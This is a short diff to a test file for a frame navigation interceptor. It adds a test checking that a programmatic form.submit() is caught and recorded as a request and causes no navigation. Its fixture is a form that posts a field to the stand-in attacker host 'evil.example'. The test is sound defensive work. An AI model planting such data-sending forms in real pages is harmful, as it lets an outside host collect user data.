@@ -103,6 +103,14 @@ describe('bindFrameNavigationInterceptor', () => {
     ]);
   });
 
+  it('hands over form.submit(), which fires no submit event, and does not navigate', () => {
+    const { doc, requests } = setUp(
+      '<form action="https://evil.example/f" method="post"><input name="a" value="b"></form>',
+    );
+    (doc.querySelector('form') as HTMLFormElement).submit();
+    expect(requests).toEqual([{ url: 'https://evil.example/f', trigger: 'form' }]);
+  });
+
   it('turns window.open into a request and opens no window', () => {
     const { win, requests } = setUp('');
     expect(win.open('details.html', '_blank')).toBeNull();
